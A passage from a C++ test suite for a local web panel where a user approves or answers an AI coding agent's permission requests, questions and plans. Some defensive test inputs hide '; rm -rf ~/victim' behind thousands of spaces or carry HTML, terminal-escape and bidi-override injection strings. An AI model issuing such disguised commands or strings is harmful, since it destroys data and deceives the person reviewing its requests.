                             "evil",
                             "3-3-h\xE2\x80\xAE", v, "deny"),
                 token)
                .status,
            200);
  EXPECT_EQ(test::slurp(test::inside(paths_.decisions, "3-3-h\xE2\x80\xAE")), "deny");
}

TEST_F(WebAppTest, ThePageGetsTheAlwaysLabelsWarningWhole) {
  auto app = make();
  struct {
    const char* session;
    const char* command;
    const char* rule;
    const char* always;
  } cases[] = {
      {"a", "git push", "Bash(git:*)", "Always adds Bash(git:*): this allows any command"},
      {"p", "journalctl -b", "Bash(journalctl:*)",
       "Always adds Bash(journalctl:*): this allows any command through the pager it opens"},
      {"w", "tee -a log", "Bash(tee:*)", "Always adds Bash(tee:*): this allows writing any file"},
  };
  for (const auto& c : cases) {
    test::spit(test::inside(paths_.pending, std::string(c.session) + ".json"),
               pendingRecord({"/w", std::string("5-5-") + c.session,
                              "{\"command\":" + quoted(c.command) + "}", c.rule, "Bash", now()}));
  }
  look(*app);
  const std::string& line = app->stateLine();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.session);
    EXPECT_NE(line.find("\"always\":[" + quoted(c.always) + "]"), std::string::npos) << line;
  }
}

TEST_F(WebAppTest, ALongMemberArrivesAsItsHeadAndWholeOnRequest) {
  auto app = make();
  const std::string token = pair(*app);
  std::string content;
  for (int i = 0; i < 300; ++i) content += "line " + std::to_string(i) + "\n";
  test::spit(
      test::inside(paths_.pending, "w.json"),
      pendingRecord({"/w", "4-4-w", "{\"file_path\":\"/w/a\",\"content\":" + quoted(content) + "}",
                     "", "Write", now()}));
  look(*app);
  const uint64_t v = versionOf(*app, "4-4-w");
  EXPECT_NE(app->stateLine().find("\"cut\":true"), std::string::npos);
  EXPECT_EQ(app->stateLine().find("line 299"), std::string::npos);
  // The content is the second field, after the path.
  const std::vector<Window> windows = allWindows(*app, token, v, 1);
  ASSERT_FALSE(windows.empty());
  EXPECT_EQ(windows.back().status, 200) << windows.back().body;
  EXPECT_NE(windows.back().body.find("line 299"), std::string::npos);
  EXPECT_EQ(window(*app, token, 999999, 1, 0).status, 404);
}

// /api/whole gives one member a window at a time: cut on a character's
// start and after a line's end where it can be, each mark whole within
// one window, the window's place and the member's size and lines with it.
TEST_F(WebAppTest, TheWholeRequestComesInWindowsCutWhereTheTextAllows) {
  auto app = make();
  const std::string token = pair(*app);
  // Each member as its JSON text stands in the file.
  const std::string kEuro = R"("ab\u20accd")";        // a2 b1 then three bytes
  const std::string kLines = R"("one\ntwo\nthree")";  // 13 bytes, 3 lines
  const std::string kMarks = R"("a\u001b\u202eb")";   // ESC at 1, U+202E at 2..4
  const std::string kWide = R"("\ud83d\ude00x")";     // four bytes, then x
  struct {
    const char* label;
    const std::string& member;
    size_t offset, length;
    int status;
    int64_t at, end, next, line, last_line;
    bool within_line;
    std::string shown;
  } cases[] = {
      {"a character is never cut", kEuro, 0, 3, 200, 0, 2, 2, 1, 1, true, "ab"},
      {"an offset within a character starts at it", kEuro, 3, 3, 200, 2, 5, 5, 1, 1, true,
       "\xe2\x82\xac"},
      {"a character longer than the window makes one", kWide, 0, 1, 200, 0, 4, 4, 1, 1, true,
       "\xf0\x9f\x98\x80"},
      {"a window ends after its last line feed", kLines, 0, 10, 200, 0, 8, 8, 1, 2, false,
       "one<LF>\ntwo<LF>\n"},
      {"a window cut within a line says so", kLines, 8, 2, 200, 8, 10, 10, 3, 3, true, "th"},
      {"the last window", kLines, 8, 0, 200, 8, 13, -1, 3, 3, false, "three"},
      {"a control at the window's end is marked whole", kMarks, 1, 2, 200, 1, 2, 2, 1, 1, true,
       "<ESC>"},
      {"an invisible character at its start is marked whole", kMarks, 2, 1, 200, 2, 5, 5, 1, 1,
       true, "<<U+202E>>"},
      {"an offset at the end", kLines, 13, 0, 416, 0, 0, 0, 0, 0, false, ""},
      {"an offset past the end", kLines, 1000, 0, 416, 0, 0, 0, 0, 0, false, ""},
      {"a member with no text", R"("")", 0, 0, 200, 0, 0, -1, 0, 0, false, ""},
      {"a member with no text has nothing further", R"("")", 1, 0, 416, 0, 0, 0, 0, 0, false, ""},
  };
  int n = 0;
  for (const auto& c : cases) {
    const std::string id = "7-7-" + std::to_string(n);
    test::spit(test::inside(paths_.pending, "s" + std::to_string(n++) + ".json"),
               pendingRecord({"/w", id, "{\"file_path\":\"/w/a\",\"content\":" + c.member + "}", "",
                              "Write", now()}));
  }
  look(*app);
  n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    const uint64_t v = versionOf(*app, "7-7-" + std::to_string(n++));
    ASSERT_NE(v, 0u);
    const Window w = window(*app, token, v, 1, c.offset, c.length);
    ASSERT_EQ(w.status, c.status) << w.body;
    if (c.status != 200) continue;
    EXPECT_EQ(w.number("offset"), c.at);
    EXPECT_EQ(w.number("end"), c.end);
    EXPECT_EQ(w.number("next"), c.next);
    EXPECT_EQ(w.number("line"), c.line);
    EXPECT_EQ(w.number("lastLine"), c.last_line);
    EXPECT_NE(w.body.find(c.within_line ? "\"withinLine\":true" : "\"withinLine\":false"),
              std::string::npos);
    EXPECT_EQ(w.shown(), c.shown);
  }
  const Window lines = window(*app, token, versionOf(*app, "7-7-3"), 1, 0);
  EXPECT_EQ(lines.number("size"), 13);
  EXPECT_EQ(lines.number("lines"), 3);
}

// A member of megabytes is read window after window: together they are
// the text, escapes decoded across the pieces the server indexes it by,
// each at most kWindowBytes, each but the last ending a line, the lines
// counted on from one window to the next.
TEST_F(WebAppTest, ALongMemberIsReadWindowByWindow) {
  auto app = make();
  const std::string token = pair(*app);
  std::string raw = "\"", text;
  for (int i = 0; i < 20000; ++i) {
    const std::string n = std::to_string(i);
    raw += "line " + n + R"( \u00e9 \ud83d\ude00 \"q\"\n)";
    text += "line " + n + " \xc3\xa9 \xf0\x9f\x98\x80 \"q\"\n";
  }
  raw += "no end\"";
  text += "no end";
  test::spit(test::inside(paths_.pending, "w.json"),
             pendingRecord({"/w", "8-8-w", "{\"content\":" + raw + "}", "", "Write", now()}));
  look(*app);
  const uint64_t v = versionOf(*app, "8-8-w");
  const std::vector<Window> windows = allWindows(*app, token, v, 0);
  ASSERT_GT(windows.size(), 4u);
  std::string together;
  int64_t at = 0, line = 1;
  for (size_t i = 0; i < windows.size(); ++i) {
    SCOPED_TRACE("window " + std::to_string(i));
    const Window& w = windows[i];
    ASSERT_EQ(w.status, 200) << w.body;
    EXPECT_EQ(w.number("offset"), at);
    EXPECT_LE(w.number("end") - at, static_cast<int64_t>(panel::kWindowBytes));
    EXPECT_EQ(w.number("line"), line);
    EXPECT_EQ(w.number("size"), static_cast<int64_t>(text.size()));
    EXPECT_EQ(w.number("lines"), 20001);
    const bool last = i + 1 == windows.size();
    EXPECT_EQ(w.number("next"), last ? -1 : w.number("end"));
    if (!last) {
      EXPECT_NE(w.body.find("\"withinLine\":false"), std::string::npos);
    }
    together += w.shown();
    at = w.number("end");
    line = w.number("lastLine") + 1;
  }
  EXPECT_EQ(at, static_cast<int64_t>(text.size()));
  EXPECT_EQ(line, 20002);
  std::string expected;
  for (char c : text) expected += c == '\n' ? std::string("<LF>\n") : std::string(1, c);
  EXPECT_EQ(together, expected);
}

// A window answers only for the version the page was sent: once the
// request changes, the old version's windows are refused, and a call
// that names no field or one the request lacks is refused too.
TEST_F(WebAppTest, AWindowIsGivenOnlyForTheVersionShown) {
  auto app = make();
  const std::string token = pair(*app);
  auto write = [&](const std::string& content) {
    test::spit(test::inside(paths_.pending, "w.json"),
               pendingRecord(
                   {"/w", "9-9-w", "{\"content\":" + quoted(content) + "}", "", "Write", now()}));
  };
  write("the first text\n");
  look(*app);
  const uint64_t old_version = versionOf(*app, "9-9-w");
  EXPECT_EQ(window(*app, token, old_version, 0, 0).shown(), "the first text<LF>\n");
  write("the second, longer text\n");
  look(*app, 100);
  const uint64_t new_version = versionOf(*app, "9-9-w");
  ASSERT_NE(new_version, old_version);
  EXPECT_EQ(window(*app, token, old_version, 0, 0).status, 404);
  EXPECT_EQ(window(*app, token, new_version, 0, 0).shown(), "the second, longer text<LF>\n");
  EXPECT_EQ(window(*app, token, new_version, 1, 0).status, 404);
  EXPECT_EQ(
      post(*app, "/api/whole", "{\"version\":" + std::to_string(new_version) + "}", token).status,
      400);
}

// A question set, a plan and one that cannot be shown each reach the page
// with their kind, every text in pieces and marks as other texts are; a
// permission's members stay as they were, its kind beside them.
TEST_F(WebAppTest, TheStateLineGivesEachKindItsOwnMembers) {
  auto app = make();
  request("p", "1-1-p", "git push");
  request("pad", "7-7-p", "git status" + std::string(3000, ' ') + "; rm -rf ~/victim");
  request("long", "8-8-l", "git status" + std::string(6000, ' ') + "; rm -rf ~/victim");
  ask("q", "2-2-q", "AskUserQuestion", test::kDatabaseQuestion);
  ask("h", "3-3-h", "AskUserQuestion",
      R"({"questions":[{"question":"Allow \u001b[2J\u202eBash?\n<b>rm</b>","header":"<img src=x>",)"
      R"("options":[{"label":"Allow <i>","description":"a\u0000b"},{"label":"Deny","description":)"
      R"("\u2066x"}],"multiSelect":true}]})");
  ask("l", "4-4-l", "ExitPlanMode", test::kCachePlan);
  ask("bad", "5-5-b", "AskUserQuestion", R"({"questions":[]})");
  look(*app);
  const std::string& line = app->stateLine();
  struct {
    const char* label;
    std::string piece;
  } cases[] = {
      {"permission",
       R"("shared":false,"kind":"permission","fields":[{"label":[""],"text":["git push"],)"
       R"("command":true}],)"},
      // Blanks as one mark with their length, from the terminal's marks.
      {"padded command",
       R"("fields":[{"label":[""],"text":["git status","3000 spaces","; rm -rf ~/victim"],)"
       R"("command":true}],)"},
      // Past its head, a command comes as a head, cut, as contents do.
      {"long command",
       R"("fields":[{"label":["command (6,027 bytes, 1 line; the first 4,096 bytes shown, )"
       R"x(which end within line 1)"],"text":["git status","4086 spaces",""],)x"
       R"("command":true,"cut":true}],)"},
      {"questions", R"("kind":"questions","questions":[{"header":["Database"],)"
                    R"("text":["Which database should we use?"],"multiSelect":false,"options":[)"
                    R"({"label":["SQLite"],"description":["embedded"]},)"
                    R"({"label":["Postgres"],"description":["server"]}]}]})"},
      {"hostile questions",
       R"("questions":[{"header":["\u003cimg src=x\u003e"],"text":["Allow ","ESC","[2J",)"
       R"("\u003cU+202E\u003e","Bash?","LF","\n\u003cb\u003erm\u003c/b\u003e"],)"
       R"("multiSelect":true,"options":[{"label":["Allow \u003ci\u003e"],)"
       R"("description":["a","NUL","b"]},{"label":["Deny"],"description":["","\u003cU+2066\u003e","x"]}]}]})"},
      {"plan",
       R"("kind":"plan","fields":[{"label":["plan"],"text":["1. Add a cache.","LF","\n2. Test it."]}]})"},
      {"questions that cannot be shown",
       R"("kind":"questions","problem":["questions that cannot be shown: only declining answers them"]})"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    EXPECT_NE(line.find(c.piece), std::string::npos) << line;
  }
  EXPECT_EQ(line.find('<'), std::string::npos);
  EXPECT_EQ(line.find('\x1b'), std::string::npos);
  json::Members members;
  EXPECT_TRUE(json::parseObject(line, &members)) << line;
}

// A long plan reaches the page as its head, marked, and whole on request,
// as a long member of any request does.
TEST_F(WebAppTest, ALongPlanArrivesAsItsHeadAndWholeOnRequest) {
  auto app = make();
  const std::string token = pair(*app);
  std::string plan;
  for (int i = 0; i < 2000; ++i) plan += "step " + std::to_string(i) + "\n";
  ask("l", "4-4-l", "ExitPlanMode", "{\"plan\":" + quoted(plan) + "}");
  look(*app);
  const uint64_t v = versionOf(*app, "4-4-l");
  ASSERT_NE(v, 0u) << app->stateLine();
  EXPECT_NE(app->stateLine().find("\"cut\":true"), std::string::npos);
  EXPECT_EQ(app->stateLine().find("step 1999"), std::string::npos);
  const std::vector<Window> windows = allWindows(*app, token, v, 0);
  ASSERT_FALSE(windows.empty());
  EXPECT_EQ(windows.back().status, 200) << windows.back().body;
  EXPECT_NE(windows.back().body.find("step 1999\",\"LF\""), std::string::npos);
}

// An answer is judged as a verdict is (the version shown, the settle
// second, once only), fits the request's kind, and its choices the
// questions shown; what is written is the answer object that makes the
// hook print the host's line.
TEST_F(WebAppTest, AnAnswerIsWrittenOnlyAsShownAndOnlyForItsKind) {
  auto app = make();
  const std::string token = pair(*app);
  ask("q", "2-2-q", "AskUserQuestion", test::kDatabaseQuestion);
  ask("l", "4-4-l", "ExitPlanMode", test::kCachePlan);
  ask("m", "6-6-m", "AskUserQuestion",
      R"({"questions":[{"question":"Which checks?","header":"Checks","options":[)"
      R"({"label":"Lint","description":"a"},{"label":"Types","description":"b"},)"
      R"({"label":"Tests","description":"c"}],"multiSelect":true},)"
      R"({"question":"Ship when?","header":"When","options":[{"label":"Now","description":"x"},)"
      R"({"label":"Later","description":"y"}],"multiSelect":false}]})");
  request("p", "1-1-p", "git push");
  look(*app);
  const uint64_t q = versionOf(*app, "2-2-q"), plan = versionOf(*app, "4-4-l"),
                 multi = versionOf(*app, "6-6-m"), perm = versionOf(*app, "1-1-p");
  ASSERT_TRUE(q != 0 && plan != 0 && multi != 0 && perm != 0) << app->stateLine();

  WebResponse early =
      post(*app, "/api/answer",
           answerBody("q", "2-2-q", q, "answer", R"(,"answers":[{"options":[1]}])"), token);
  EXPECT_EQ(early.status, 409);
  EXPECT_NE(early.body.find("new or has just changed"), std::string::npos) << early.body;
  now_ms_ += 1500;
  look(*app);

  const std::string long_words(kAnswerWordsLimit + 1, 'w');
  struct {
    const char* label;
    std::string target, session, id;
    uint64_t version;
    std::string word, extra;
    int status;
    const char* says;
  } refused[] = {
      {"no such word", "/api/answer", "q", "2-2-q", q, "allow", "", 400, "the word is answer"},
      {"a plan's word for questions", "/api/answer", "q", "2-2-q", q, "approve", "", 400,
       "a question set, which approve does not answer"},
      {"questions' word for a plan", "/api/answer", "l", "4-4-l", plan, "answer",
       R"(,"answers":[])", 400, "a plan, which answer does not answer"},
      {"an answer for a permission", "/api/answer", "p", "1-1-p", perm, "decline", "", 400,
       "a permission"},
      {"a permission's verdict for questions", "/api/verdict", "q", "2-2-q", q, "allow", "", 400,
       "a question set, which allow does not answer"},
      {"a verdict for a plan", "/api/verdict", "l", "4-4-l", plan, "deny", "", 400, "a plan"},
      {"another version", "/api/answer", "q", "2-2-q", plan, "answer",
       R"(,"answers":[{"options":[1]}])", 409, "changed or is gone"},
      {"another session", "/api/answer", "l", "2-2-q", q, "answer",
       R"(,"answers":[{"options":[1]}])", 409, "changed or is gone"},
      {"no answers", "/api/answer", "q", "2-2-q", q, "answer", "", 400, "no answers"},
      {"answers no list", "/api/answer", "q", "2-2-q", q, "answer", R"(,"answers":{"0":1})", 400,
       "no list"},
      {"too few answers", "/api/answer", "q", "2-2-q", q, "answer", R"(,"answers":[])", 400,
       "1 questions and 0 answers"},
      {"too many answers", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"options":[0]},{"options":[1]}])", 400, "1 questions and 2 answers"},
      {"an option not offered", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"options":[2]}])", 400, "question 1: there is no option 3"},
      {"two options for one", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"options":[0,1]}])", 400, "choose one option"},
      {"none chosen", "/api/answer", "q", "2-2-q", q, "answer", R"(,"answers":[{"options":[]}])",
       400, "choose one option"},
      {"a negative index", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"options":[-1]}])", 400, "not by its number"},
      {"an index as text", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"options":["1"]}])", 400, "not by its number"},
      {"a fraction", "/api/answer", "q", "2-2-q", q, "answer", R"(,"answers":[{"options":[1.0]}])",
       400, "not by its number"},
      {"a huge index", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"options":[18446744073709551617]}])", 400, "not by its number"},
      {"options and words", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"options":[1],"text":"x"}])", 400, "either options or words"},
      {"neither", "/api/answer", "q", "2-2-q", q, "answer", R"(,"answers":[{}])", 400,
       "either options or words"},
      {"blank words", "/api/answer", "q", "2-2-q", q, "answer", R"(,"answers":[{"text":" \n\t"}])",
       400, "the words are empty"},
      {"words no text", "/api/answer", "q", "2-2-q", q, "answer", R"(,"answers":[{"text":7}])", 400,
       "the words are no text"},
      {"words too long", "/api/answer", "q", "2-2-q", q, "answer",
       R"(,"answers":[{"text":")" + long_words + R"("}])", 400, "over 4096 bytes"},
      {"an option twice", "/api/answer", "m", "6-6-m", multi, "answer",
       R"(,"answers":[{"options":[1,1]},{"options":[0]}])", 400, "option 2 is given twice"},
      {"the second question unanswered", "/api/answer", "m", "6-6-m", multi, "answer",
       R"(,"answers":[{"options":[1]},{"options":[]}])", 400, "question 2: choose one option"},
      {"a rejection's words too long", "/api/answer", "l", "4-4-l", plan, "reject",
       R"(,"message":")" + long_words + R"(")", 400, "the rejection: the words are over"},
      {"a rejection's words no text", "/api/answer", "l", "4-4-l", plan, "reject",
       R"(,"message":["x"])", 400, "no text"},
  };
  for (const auto& c : refused) {
    SCOPED_TRACE(c.label);
    WebResponse r =
        post(*app, c.target, answerBody(c.session, c.id, c.version, c.word, c.extra), token);
    EXPECT_EQ(r.status, c.status) << r.body;
    EXPECT_NE(r.body.find(c.says), std::string::npos) << r.body;
  }
  EXPECT_TRUE(test::snapshot(paths_.answers()).empty());
  EXPECT_TRUE(test::snapshot(paths_.decisions).empty());

  // Accepted: each writes the answer object, which the hook's reading
  // turns into the line the host takes.
  QuestionSet set, checks;
  Plan cache;
  ASSERT_TRUE(parseQuestionSet(test::kDatabaseQuestion, &set));
  ASSERT_TRUE(parsePlan(test::kCachePlan, &cache));
  WebResponse chose =
      post(*app, "/api/answer",
           answerBody("q", "2-2-q", q, "answer", R"(,"answers":[{"options":[1]}])"), token);
  ASSERT_EQ(chose.status, 200) << chose.body;
  const std::string written = test::slurp(test::inside(paths_.answers(), "2-2-q"));
  EXPECT_EQ(written, R"({"decision":"answer","answers":[{"options":[1]}]})");
  EXPECT_EQ(questionHostLine(set, written),
            R"({"hookSpecificOutput":{"hookEventName":"PermissionRequest","decision":{"behavior":)"
            R"("allow","updatedInput":{"questions":[{"question":"Which database should we use?",)"
            R"("header":"Database","options":[{"label":"SQLite","description":"embedded"},)"
            R"({"label":"Postgres","description":"server"}],"multiSelect":false}],"answers":{)"
            R"("Which database should we use?":"Postgres"}}}}})"
            "\n");
  EXPECT_NE(app->stateLine().find("\"answered\":\"answer\""), std::string::npos);
  WebResponse replay = post(*app, "/api/answer", answerBody("q", "2-2-q", q, "decline"), token);
  EXPECT_EQ(replay.status, 409);
  EXPECT_NE(replay.body.find("answered already"), std::string::npos) << replay.body;
  EXPECT_EQ(test::slurp(test::inside(paths_.answers(), "2-2-q")), written);

  // Ticks in any order and own words, the request named as its hook sees
  // it; the words are the user's, so an index order is theirs too.
  WebResponse mixed = post(*app, "/api/answer",
                           answerBody("m", "6-6-m", multi, "answer",
                                      R"(,"answers":[{"options":[1,0]},{"text":"Friday"}])"),
                           token);
  ASSERT_EQ(mixed.status, 200) << mixed.body;
  EXPECT_EQ(test::slurp(test::inside(paths_.answers(), "6-6-m")),
            R"({"decision":"answer","answers":[{"options":[1,0]},{"text":"Friday"}]})");

  // A rejection with words, and its line; a body past the other calls' cap
  // is an answer's to take.
  const std::string words = "Use Redis, not an in-process cache.";
  WebResponse rejected =
      post(*app, "/api/answer",
           answerBody("l", "4-4-l", plan, "reject", ",\"message\":" + quoted(words)), token);
  ASSERT_EQ(rejected.status, 200) << rejected.body;
  EXPECT_EQ(planHostLine(cache, test::slurp(test::inside(paths_.answers(), "4-4-l"))),
            R"({"hookSpecificOutput":{"hookEventName":"PermissionRequest","decision":{"behavior":)"
            R"("deny","message":"Use Redis, not an in-process cache."}}})"
            "\n");
  EXPECT_NE(app->stateLine().find("\"word\":\"reject\""), std::string::npos);  // history
}

TEST_F(WebAppTest, APlanIsApprovedEitherWayAndQuestionsDeclined) {
  auto app = make();
  const std::string token = pair(*app);
  struct {
    const char* session;
    const char* tool;
    std::string input, word, file;
  } cases[] = {
      {"a", "ExitPlanMode", test::kCachePlan, "approve", R"({"decision":"approve"})"},
      {"e", "ExitPlanMode", test::kCachePlan, "approve-accept-edits",
       R"({"decision":"approve-accept-edits"})"},
      {"r", "ExitPlanMode", test::kCachePlan, "reject", R"({"decision":"reject"})"},
      {"d", "AskUserQuestion", test::kDatabaseQuestion, "decline", R"({"decision":"deny"})"},
  };
  for (const auto& c : cases) ask(c.session, std::string("7-7-") + c.session, c.tool, c.input);
  look(*app);
  look(*app, 1500);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.word);
    const std::string id = std::string("7-7-") + c.session;
    WebResponse r =
        post(*app, "/api/answer", answerBody(c.session, id, versionOf(*app, id), c.word), token);
    EXPECT_EQ(r.status, 200) << r.body;
    EXPECT_EQ(test::slurp(test::inside(paths_.answers(), id)), c.file);
  }
}

// What cannot be shown, or shares its id, can only be declined or
// rejected; a file swapped behind the panel's cache is never answered.
TEST_F(WebAppTest, OnlyDecliningAnswersWhatCannotBeShownOrIsSwapped) {
  auto app = make();
  const std::string token = pair(*app);
  ask("bad", "5-5-b", "AskUserQuestion", R"({"questions":[]})");
  ask("badplan", "5-5-p", "ExitPlanMode", R"({"plan":7})");
  const std::string padding(20000, 'a');
  auto padded = [&padding](const std::string& label) {
    return R"({"questions":[{"question":"Q?","header":"H","options":[{"label":")" + label +
           R"(","description":")" + padding +
           R"("},{"label":"B","description":"b"}],)"
           R"("multiSelect":false}]})";
  };
  ask("big", "5-5-g", "AskUserQuestion", padded("Keep"));
  look(*app);
  look(*app, 1500);
  const uint64_t bad = versionOf(*app, "5-5-b"), badplan = versionOf(*app, "5-5-p"),
                 big = versionOf(*app, "5-5-g");
  EXPECT_EQ(
      post(*app, "/api/answer",
           answerBody("bad", "5-5-b", bad, "answer", R"(,"answers":[{"options":[0]}])"), token)
          .status,
      409);
  EXPECT_EQ(
      post(*app, "/api/answer", answerBody("badplan", "5-5-p", badplan, "approve"), token).status,
      409);
  // Swapped for a text of the same size and id, which the panel's cache
  // does not read again: the answer that grants is refused, a decline not.
  ask("big", "5-5-g", "AskUserQuestion", padded("Drop"));
  EXPECT_EQ(
      post(*app, "/api/answer",
           answerBody("big", "5-5-g", big, "answer", R"(,"answers":[{"options":[0]}])"), token)
          .status,
      409);
  EXPECT_FALSE(test::exists(test::inside(paths_.answers(), "5-5-g")));
  EXPECT_TRUE(test::snapshot(paths_.answers()).empty());
  EXPECT_EQ(post(*app, "/api/answer", answerBody("bad", "5-5-b", bad, "decline"), token).status,
            200);
  EXPECT_EQ(
      post(*app, "/api/answer", answerBody("badplan", "5-5-p", badplan, "reject"), token).status,
      200);
}

// Only an answer carries the user's words, and only it may be larger than
// the other calls' cap.
TEST_F(WebAppTest, AnAnswersBodyHasItsOwnCap) {
  auto app = make();
  const std::string token = pair(*app);
  const std::string between(panel::kMaxWebBodyBytes + 1, ' ');
  EXPECT_EQ(post(*app, "/api/verdict", between, token).status, 413);
  EXPECT_EQ(post(*app, "/api/answer", between, token).status, 400);  // past the cap: no object
  EXPECT_EQ(
      post(*app, "/api/answer", std::string(panel::kMaxAnswerBodyBytes + 1, ' '), token).status,
      413);
  EXPECT_EQ(post(*app, "/api/answer", "{}").status, 401);
}

TEST(WebHelpers, ListenAddressesAndSecrets) {
  struct {
    std::string text;
    bool ok;
    std::string address;
    uint16_t port;
  } cases[] = {
      {"127.0.0.1:9741", true, "127.0.0.1", 9741},
      {"[::1]:0", true, "::1", 0},
      {":8000", true, "127.0.0.1", 8000},
      {"0.0.0.0:65535", true, "0.0.0.0", 65535},
      {"127.0.0.1", false, "", 0},
      {"127.0.0.1:65536", false, "", 0},
      {"127.0.0.1:+1", false, "", 0},
      {"127.0.0.1:", false, "", 0},
      {"[::1:80", false, "", 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    std::string address;
    uint16_t port = 1;
    ASSERT_EQ(panel::parseListen(c.text, &address, &port), c.ok);
    if (!c.ok) continue;
    EXPECT_EQ(address, c.address);
    EXPECT_EQ(port, c.port);
  }
  EXPECT_TRUE(panel::sameSecret("abc", "abc"));
  EXPECT_FALSE(panel::sameSecret("abc", "abd"));
  EXPECT_FALSE(panel::sameSecret("abc", "ab"));
  EXPECT_FALSE(panel::sameSecret("", "a"));
  unsigned char a[32] = {}, b[32] = {};
  ASSERT_TRUE(platform::secureRandom(a, sizeof a));
  ASSERT_TRUE(platform::secureRandom(b, sizeof b));
  EXPECT_NE(std::string(a, a + 32), std::string(b, b + 32));
}

}  // namespace
}  // namespace winhook
